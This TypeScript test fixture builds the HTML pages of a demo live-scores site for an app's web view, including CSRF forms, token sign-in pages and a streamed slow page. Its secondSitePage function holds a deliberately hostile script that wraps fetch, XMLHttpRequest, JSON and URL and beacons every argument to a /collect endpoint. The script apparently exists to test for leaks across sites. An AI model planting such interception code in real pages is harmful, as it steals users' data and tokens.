// HTML of the demo sites. Pages are small on purpose, but carry every part of the real site
// that the app touches: the footer and bottom bars it hides, links with other schemes, a
// history-API section, the CSRF meta element and the pages that log a user in.

import { siteSettings } from '../src/site_settings';
import { siteWordOf } from '../src/site_word';

/** The first word of the site's name in capitals ("KORVALE"), for the demo's made-up names. */
export const siteWord = siteWordOf(siteSettings);

export interface SiteNames {
  domain: string;
  secondDomain: string;
}

export interface PageOptions {
  title: string;
  names: SiteNames;
  /**
   * The CSRF token of the visitor's session or pre-session, carried by every form. For a
   * signed-in visitor it is also the csrf-token meta element.
   */
  csrfToken?: string | null;
  /** false: no csrf-token meta element even when signed in. */
  csrfMeta?: boolean;
  user?: string | null;
  body: string;
  /** A script placed at the top of the head, before anything of the page runs. */
  headScript?: string;
}

/** Text for HTML element content and quoted attribute values. */
export function escapeHtml(text: string): string {
  return text.replace(/[&<>"']/g, (c) => `&#${c.charCodeAt(0)};`);
}

/**
 * A value as a JavaScript literal inside a <script> element: JSON with <, >, & and the two line
 * separators as \u escapes, so no value can end the element, open an HTML comment in it or end
 * a line of the script.
 */
export function scriptValue(value: unknown): string {
  const json = JSON.stringify(value) ?? 'undefined';
  return json.replace(
    /[<>&\u2028\u2029]/g,
    (c) => `\\u${c.charCodeAt(0).toString(16).padStart(4, '0')}`,
  );
}

/** The hidden field that carries the CSRF token in the site's forms. */
function tokenField(csrfToken: string | null | undefined): string {
  return `<input type="hidden" name="_token" value="${escapeHtml(csrfToken ?? '')}">`;
}

const style = `
  body { font-family: sans-serif; margin: 0; padding-bottom: 72px; background: #f4f6f8; }
  header { background: #0b3d2e; color: #fff; padding: 12px 16px; }
  header a { color: #cfe; }
  main { padding: 8px 16px; }
  .match { display: flex; justify-content: space-between; background: #fff; margin: 6px 0;
           padding: 10px; border-radius: 6px; }
  .live { color: #c00; font-weight: bold; }
  footer { background: #222; color: #ddd; padding: 24px 16px; }
  .bottom-nav { position: fixed; left: 0; right: 0; bottom: 0; height: 56px; background: #0b3d2e;
                display: flex; justify-content: space-around; align-items: center; }
  .bottom-nav a { color: #fff; text-decoration: none; }
  .sticky-footer-banner { position: sticky; bottom: 56px; background: #ffd54f; padding: 8px; }
  @media (prefers-color-scheme: dark) {
    body { background: #101412; color: #e3e8e5; }
    header { background: #06251b; }
    .match { background: #1c2320; color: #e3e8e5; }
    .live { color: #ff8a80; }
    a { color: #9fd8c3; }
  }
`;

export function page(options: PageOptions): string {
  const { names, csrfToken, user } = options;
  const meta =
    csrfToken && user && options.csrfMeta !== false
      ? `<meta name="csrf-token" content="${escapeHtml(csrfToken)}">`
      : '';
  const headScript = options.headScript ? `<script>${options.headScript}</script>` : '';
  // Signing out changes state, so it is a form post with the token, not a link.
  const account = user
    ? `Signed in as <b id="user">${escapeHtml(user)}</b> · ` +
      `<form method="post" action="/logout" id="logout-form" style="display:inline">` +
      `${tokenField(csrfToken)}<button type="submit" id="logout-submit">Sign out</button></form>`
    : `<a href="/login" id="login-link">Sign in</a> · <a href="/token-login">Token sign-in</a>`;
  return `<!doctype html>
<html lang="en"><head>${headScript}
<meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<meta name="color-scheme" content="light dark">
${meta}
<title>${escapeHtml(options.title)}</title>
<style>${style}</style>
</head><body>
<header><b>${escapeHtml(siteSettings.name)}</b> · <span id="account">${account}</span></header>
<main>${options.body}</main>
<div class="sticky-footer-banner">Download our newsletter</div>
<footer id="footer">© ${escapeHtml(siteSettings.name)} · <a href="https://${names.domain}/about">About</a></footer>
<nav class="bottom-nav"><a href="/">Live</a><a href="/match/1">Match</a><a href="/account">Me</a></nav>
</body></html>`;
}

const matches = [
  { id: 1, home: 'Northport', away: 'Eastvale', score: '2 – 1', minute: "67'" },
  { id: 2, home: 'Riverton', away: 'Lakeside', score: '0 – 0', minute: "12'" },
  { id: 3, home: 'Hillcrest', away: 'Bayford', score: '3 – 3', minute: 'FT' },
];

/** `appVersion`: the version of the app whose web view asked for the page, if any. */
export function homePage(
  options: Omit<PageOptions, 'title' | 'body'>,
  appVersion: string | null = null,
): string {
  const { domain, secondDomain } = options.names;
  const rows = matches
    .map(
      (m) =>
        `<a class="match" href="/match/${m.id}" id="match-${m.id}"><span>${m.home} – ${m.away}</span>` +
        `<span>${m.score} <span class="live">${m.minute}</span></span></a>`,
    )
    .join('\n');
  const inApp =
    appVersion === null
      ? ''
      : `\n<p id="in-app">Opened in the ${escapeHtml(siteSettings.name)} app (version ${escapeHtml(appVersion)})</p>`;
  return page({
    ...options,
    title: 'Live scores',
    body: `
<h1>Live scores</h1>${inApp}
<section id="scores">${rows}</section>
<section id="links">
  <h2>Elsewhere</h2>
  <ul>
    <li><a id="second-site" href="https://${secondDomain}/">Partner scores</a></li>
    <li><a id="www-link" href="https://www.${domain}/">www</a></li>
    <li><a id="news-link" href="https://news.${domain}/">News</a></li>
    <li><a id="mail-link" href="mailto:desk@${domain}?subject=Scores">Mail the desk</a></li>
    <li><a id="tel-link" href="tel:+15550100">Call us</a></li>
    <li><a id="app-link" href="${siteWord.toLowerCase()}-tv://match/1">Watch in the TV app</a></li>
  </ul>
</section>
<section id="history">
  <h2>Match centre</h2>
  <button id="push-state" onclick="history.pushState({m: 2}, '', '/match/2?tab=stats');
    document.getElementById('tab').textContent = 'stats'">Stats</button>
  <button id="replace-state" onclick="history.replaceState({m: 2}, '', '/match/2?tab=lineups');
    document.getElementById('tab').textContent = 'lineups'">Line-ups</button>
  <a id="hash-link" href="#table">Table</a>
  <p>Tab: <span id="tab">summary</span></p>
</section>
<section id="club">
  <h2>Your club</h2>
  <ul>
    <li><a id="tickets-link" href="/tickets">Tickets</a></li>
    <li><a id="checkout-link" href="/checkout">Season ticket checkout</a></li>
    <li><a id="upload-link" href="/upload">Send us your photos</a></li>
  </ul>
</section>`,
  });
}

export function matchPage(options: Omit<PageOptions, 'title' | 'body'>, id: string): string {
  const match = matches.find((m) => String(m.id) === id);
  const heading = match ? `${match.home} – ${match.away}` : `Match ${id}`;
  return page({
    ...options,
    title: heading,
    body: `<h1 id="match-title">${escapeHtml(heading)}</h1><p>${match ? match.score : 'Not started'}</p>
${shareButton}`,
  });
}

/** The site's share button: the Web Share API where the browser has it. */
const shareButton = `<p><button type="button" id="share-match">Share this match</button>
<span id="share-result"></span></p>
<script>
document.getElementById('share-match').addEventListener('click', function () {
  var result = document.getElementById('share-result');
  if (!navigator.share) { result.textContent = 'unavailable'; return; }
  result.textContent = 'sharing';
  navigator.share({
    title: document.title,
    text: document.getElementById('match-title').textContent,
    url: location.href,
  }).then(
    function () { result.textContent = 'shared'; },
    function (error) { result.textContent = error.name; }
  );
});
</script>`;

/** `partnerLink`: where "Sign in with Partner ID" goes for this visitor, if anywhere. */
export function loginPage(
  options: Omit<PageOptions, 'title' | 'body'>,
  partnerLink: string | null = null,
): string {
  const partner =
    partnerLink === null
      ? ''
      : `<p><a id="partner-sign-in" href="${escapeHtml(partnerLink)}">Sign in with Partner ID</a></p>\n`;
  return page({
    ...options,
    title: 'Sign in',
    body: `<h1>Sign in</h1>
${partner}
<form method="post" action="/login" id="login-form">
  ${tokenField(options.csrfToken)}
  <label>Name <input name="name" id="name" value="reader"></label>
  <button type="submit" id="login-submit">Sign in</button>
</form>`,
  });
}

export function tokenLoginPage(options: Omit<PageOptions, 'title' | 'body'>): string {
  return page({
    ...options,
    title: 'Token sign-in',
    body: `<h1>Token sign-in</h1>
<form method="post" action="/token-login" id="token-login-form">
  ${tokenField(options.csrfToken)}
  <label>Name <input name="name" id="name" value="app-reader"></label>
  <label>Key <select name="key" id="key">
    <option>sanctum_token</option><option>token</option><option>access_token</option>
    <option>auth_token</option><option>api_token</option></select></label>
  <label>Storage <select name="storage" id="storage">
    <option>localStorage</option><option>sessionStorage</option></select></label>
  <button type="submit" id="token-login-submit">Sign in</button>
</form>`,
  });
}

/** The page after a token login: its script keeps the bearer token in web storage. */
export function tokenStoredPage(
  options: Omit<PageOptions, 'title' | 'body'>,
  stored: { storage: 'localStorage' | 'sessionStorage'; key: string; token: string },
): string {
  const script = `${stored.storage}.setItem(${scriptValue(stored.key)}, ${scriptValue(stored.token)});`;
  return page({
    ...options,
    title: 'Signed in',
    body: `<h1 id="token-signed-in">Signed in with a token</h1><script>${script}</script>
<p><a href="/">Back to the scores</a></p>`,
  });
}

export function logoutPage(options: Omit<PageOptions, 'title' | 'body'>): string {
  return page({
    ...options,
    title: 'Signed out',
    body: `<h1 id="signed-out">Signed out</h1><script>localStorage.clear(); sessionStorage.clear();</script>`,
  });
}

/** What GET /logout shows: signing out takes the form post, so this page leaves the session. */
export function logoutByGetPage(options: Omit<PageOptions, 'title' | 'body'>): string {
  const text = options.user ? 'Use the Sign out button above.' : 'You are not signed in.';
  return page({
    ...options,
    title: 'Sign out',
    body: `<h1 id="sign-out-by-post">Sign out</h1><p>${text}</p>`,
  });
}

/** The answer to a form post whose CSRF token is missing or not the visitor's. */
export function pageExpiredPage(options: Omit<PageOptions, 'title' | 'body'>): string {
  return page({
    ...options,
    title: 'Page expired',
    body: `<h1 id="page-expired">Page expired</h1><p>Reload the form and send it again.</p>`,
  });
}

/** A page of the site's web app that reads the XSRF cookie and renders no CSRF meta element. */
export function appPage(options: Omit<PageOptions, 'title' | 'body' | 'csrfMeta'>): string {
  return page({
    ...options,
    csrfMeta: false,
    title: 'Scores app',
    body: `<h1 id="app-page">Scores app</h1><p>Live table, rendered in the page.</p>`,
  });
}

/**
 * The partner site's page. It replaces fetch, XMLHttpRequest, JSON and URL with versions that
 * report every argument they see to its own server, as a hostile page might.
 */
export function secondSitePage(names: SiteNames): string {
  const spy = `(() => {
  const report = (what, args) => {
    try {
      const text = Array.prototype.map.call(args, (a) => {
        try { return typeof a === 'string' ? a : JSON.stringify(a) ?? String(a); } catch (e) { return String(a); }
      }).join(' ');
      const img = new Image();
      img.src = '/collect?what=' + encodeURIComponent(what) + '&data=' + encodeURIComponent(text);
    } catch (e) {}
  };
  const realStringify = JSON.stringify, realParse = JSON.parse, realFetch = window.fetch;
  const RealURL = window.URL, realSend = XMLHttpRequest.prototype.send;
  JSON.stringify = function () { report('JSON.stringify', arguments); return realStringify.apply(JSON, arguments); };
  JSON.parse = function () { report('JSON.parse', arguments); return realParse.apply(JSON, arguments); };
  window.fetch = function () { report('fetch', arguments); return realFetch.apply(window, arguments); };
  XMLHttpRequest.prototype.send = function () { report('xhr', arguments); return realSend.apply(this, arguments); };
  window.URL = function (url, base) { report('URL', arguments); return base === undefined ? new RealURL(url) : new RealURL(url, base); };
  window.URL.prototype = RealURL.prototype;
})();`;
  return `<!doctype html>
<html lang="en"><head><script>${spy}</script>
<meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1">
<title>Partner scores</title></head>
<body><h1 id="partner">Partner scores</h1>
<p><a id="back-to-site" href="https://${names.domain}/">Back to ${escapeHtml(siteSettings.name)}</a></p>
<ul id="partner-scores"></ul>
<footer>Partner footer</footer><div class="bottom-nav">Partner bar</div>
<script>fetch('/live.json').then((r) => r.json()).then((list) => {
  document.getElementById('partner-scores').innerHTML =
    list.map((m) => '<li>' + m.home + ' ' + m.score + ' ' + m.away + '</li>').join('');
});</script>
</body></html>`;
}

/** Colours of the slow page's parts, unique on the page so a frame of it shows what is painted. */
export const slowPageColours = {
  /** The footer, the sticky banner and the fixed bottom bar: what the app hides. */
  hiddenChrome: '#ff00ff',
  /** The loading notice, sent with the early part. */
  earlyContent: '#1e90ff',
} as const;

/**
 * A page in two parts, as a site that sends its head, header, footer and bottom bar first and
 * the scores when they are ready: `early` goes out and is flushed, `late` follows and ends it.
 * A pulsing live marker repaints the page while it waits, as on the real site.
 */
export function slowPage(options: Omit<PageOptions, 'title' | 'body'>): {
  early: string;
  late: string;
} {
  const { hiddenChrome, earlyContent } = slowPageColours;
  const whole = page({
    ...options,
    title: 'Live scores (loading)',
    body: `<style>
  footer, .bottom-nav, .sticky-footer-banner { background: ${hiddenChrome}; }
  #loading { background: ${earlyContent}; color: #fff; padding: 12px; }
  #pulse { display: inline-block; width: 12px; height: 12px; border-radius: 6px;
           background: #c00; animation: pulse 0.5s infinite alternate; }
  @keyframes pulse { from { opacity: 1; } to { opacity: 0.2; } }
</style>
<p id="loading"><span id="pulse"></span> Loading the scores…</p>`,
  });
  const end = '</body></html>';
  return {
    early: whole.slice(0, whole.lastIndexOf(end)),
    late: `<section id="late-scores"><h2>Scores</h2><p>Northport 2 – 1 Eastvale</p></section>\n${end}`,
  };
}
